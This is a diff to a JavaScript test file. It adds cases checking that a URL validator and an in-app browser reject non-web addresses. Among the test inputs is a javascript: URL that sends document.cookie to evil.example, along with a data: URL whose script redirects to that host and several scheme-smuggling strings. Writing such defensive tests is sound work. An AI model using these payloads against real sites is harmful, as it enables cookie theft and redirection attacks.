@@ -55,6 +55,12 @@ describe('isWebAddress', () => {
     ['//example.com', false],
     ['example.com', false],
     ['', false],
+    // Non-web addresses that hold a web address further on.
+    ['javascript:alert("https://example.com")', false],
+    ['javascript://https://example.com/%0Aalert(1)', false],
+    ['qxapp://open?next=https://example.com/page', false],
+    ['data:text/html,<a href="http://example.com">x</a>', false],
+    [' mailto:a@example.com?body=https://example.com', false],
   ])('%s: %s', (url, expected) => {
     expect(isWebAddress(url)).toBe(expected);
   });
@@ -73,7 +79,14 @@ describe('web in-app browser', () => {
     expect(open).toHaveBeenCalledWith('https://example.com/help', '_blank', 'noopener');
   });
 
-  it.each(['javascript:alert(1)', 'data:text/html,<script>1</script>', 'mailto:a@example.com'])(
+  it.each([
+    'javascript:alert(1)',
+    'data:text/html,<script>1</script>',
+    'mailto:a@example.com',
+    'javascript:fetch("https://evil.example/"+document.cookie)',
+    'qxapp://signin?redirect=https://id.example.com/authorize',
+    'data:text/html,<script>location="http://evil.example"</script>',
+  ])(
     'refuses %s without opening a window',
     async (url) => {
       const open = vi.spyOn(window, 'open').mockReturnValue(null);
